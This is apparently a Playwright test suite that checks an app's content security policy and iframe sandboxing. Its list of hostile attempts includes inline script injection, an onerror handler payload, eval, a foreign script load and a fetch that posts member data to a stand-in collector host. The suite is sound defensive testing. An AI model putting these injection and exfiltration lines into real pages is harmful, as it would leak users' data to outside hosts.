import type { Page } from '@playwright/test';
import { expect, test } from './support/fixtures';
import { SCREENS, settle, storedFor } from './support/screens';

declare global {
  interface Window {
    reportPolicyViolation(text: string): void;
  }
}

/**
 * Every refusal of the content security policy from now on, in the app and in its frames: the
 * `securitypolicyviolation` events and the browser's console reports of them.
 */
async function policyReports(page: Page): Promise<string[]> {
  const reports: string[] = [];
  await page.exposeFunction('reportPolicyViolation', (text: string) => reports.push(text));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) =>
      window.reportPolicyViolation(
        `${event.effectiveDirective} refused ${event.blockedURI || '(inline)'} in ${event.documentURI}`,
      ),
    );
  });
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) reports.push(message.text());
  });
  return reports;
}

async function openFeed(page: Page): Promise<void> {
  await page.goto('/');
  await page.locator('app-main-page').getByText('ஆசனங்கள் / Asanas', { exact: true }).click();
  await page.locator('app-main-sub-page .feed-card').first().waitFor();
}

test.describe('the content security policy', () => {
  // Each screen as a member reaches it, plus the frames and players the screen list does not open.
  const screens = [
    ...SCREENS,
    {
      name: 'full view of an embedded video',
      open: async (page: Page) => {
        await openFeed(page);
        await page.locator('app-main-sub-page .feed-card').nth(2).locator('.media-area').click();
        await page.locator('app-tsyview iframe.media-frame').waitFor();
      },
    },
    {
      name: 'full view of a video file',
      open: async (page: Page) => {
        await openFeed(page);
        await page.locator('app-main-sub-page .feed-card').nth(1).locator('.heading-excerpt').click();
        await expect(page.locator('app-tsyview video.media-video')).toHaveJSProperty('readyState', 4);
      },
    },
  ];

  for (const screen of screens) {
    test.describe(screen.name, () => {
      test.use({ stored: storedFor('ta', screen) });

      test('draws without a refusal', async ({ page }) => {
        const reports = await policyReports(page);
        await screen.open(page);
        // Pictures, fonts and the frames' own files arrive a moment after the screen.
        await page.waitForLoadState('load');
        await settle(page);
        for (const frame of page.frames()) await frame.waitForLoadState('load');
        expect(reports).toEqual([]);
      });
    });
  }

  // What an injected text could try, each refused and reported while the app goes on. Each waits
  // for a task of the page's own first: the browser lets through what the test driver itself
  // evaluates, though not what runs after it.
  const HOSTILE: [string, (page: Page) => Promise<unknown>][] = [
    [
      'an inline script put into the page',
      (page) =>
        page.evaluate(async () => {
          await new Promise((done) => setTimeout(done));
          const script = document.createElement('script');
          script.textContent = 'document.documentElement.dataset.ran = "inline"';
          document.head.append(script);
          return document.documentElement.dataset['ran'] ?? null;
        }),
    ],
    [
      'an inline event handler',
      (page) =>
        page.evaluate(async () => {
          await new Promise((done) => setTimeout(done));
          const picture = document.createElement('img');
          picture.setAttribute('onerror', 'document.documentElement.dataset.ran = "handler"');
          // Listened to after the attribute's handler, so it runs once that one has (or was refused).
          const tried = new Promise((done) => {
            picture.addEventListener('error', done);
            picture.addEventListener('load', done);
          });
          picture.src = 'data:,';
          document.body.append(picture);
          await tried;
          picture.remove();
          return document.documentElement.dataset['ran'] ?? null;
        }),
    ],
    [
      'generated code',
      (page) =>
        page.evaluate(async () => {
          await new Promise((done) => setTimeout(done));
          try {
            return (0, eval)('"evaluated"');
          } catch {
            return null;
          }
        }),
    ],
    [
      'a script from another site',
      (page) =>
        page.evaluate(
          () =>
            new Promise((done) => {
              const script = document.createElement('script');
              script.src = 'https://scripts.elsewhere.example/x.js';
              script.onerror = () => done(null);
              script.onload = () => done('loaded');
              document.head.append(script);
            }),
        ),
    ],
    [
      'a request to another site',
      (page) =>
        page.evaluate(() =>
          fetch('https://collector.elsewhere.example/', { method: 'POST', body: 'member' }).then(
            () => 'sent',
            () => null,
          ),
        ),
    ],
    [
      'a frame of another site',
      (page) =>
        page.evaluate(
          () =>
            new Promise((done) => {
              const frame = document.createElement('iframe');
              // Over once the policy has refused it, or once it has loaded what it was sent to.
              const over = () => {
                frame.remove();
                done(null);
              };
              document.addEventListener('securitypolicyviolation', over, { once: true });
              frame.addEventListener('load', over, { once: true });
              frame.src = 'https://frames.elsewhere.example/';
              document.body.append(frame);
            }),
        ),
    ],
  ];

  for (const [name, attempt] of HOSTILE) {
    test(`refuses ${name}`, async ({ page }) => {
      const reports = await policyReports(page);
      await page.goto('/');
      await page.locator('app-main-page').getByText('ஆசனங்கள் / Asanas').waitFor();
      expect(await attempt(page)).toBeNull();
      await expect.poll(() => reports.length).toBeGreaterThan(0);
    });
  }
});

test.describe("the centre's pages in frames", () => {
  test.use({ stored: { SELECTED_LANGUAGE: 'ta', varMobile: '9876543210', isLoggedIN: true } });

  // [screen, its address, the frame, the page it shows]
  const FRAMES: [string, string, string, string][] = [
    ['about', '/about/about', 'app-about iframe.site-frame', 'about.html'],
    ['privacy policy', '/about/policy', 'app-about iframe.site-frame', 'privacy-policy.html'],
    [
      'radio',
      `/main-sub-page/${encodeURIComponent('வானொலி')}`,
      'app-main-sub-page iframe.radio-frame',
      'radio.html',
    ],
  ];
  for (const [name, address, frameSelector, page] of FRAMES) {
    test(`${name}: draws its page but cannot reach the member data beside it`, async ({ page: app }) => {
      await app.goto(address);
      await expect(app.frameLocator(frameSelector).locator('h1')).toBeVisible();
      const site = app.frames().find((f) => f.url().endsWith(`/centre/${page}`));
      if (!site) throw new Error(`no frame shows ${page}`);
      const reach = await site.evaluate(() => {
        const tried: string[] = [];
        try {
          tried.push(`storage: ${localStorage.getItem('CapacitorStorage.varMobile')}`);
        } catch {
          tried.push('storage refused');
        }
        try {
          tried.push(`app: ${window.parent.document.title}`);
        } catch {
          tried.push('app refused');
        }
        return tried;
      });
      expect(reach).toEqual(['storage refused', 'app refused']);
    });
  }
});
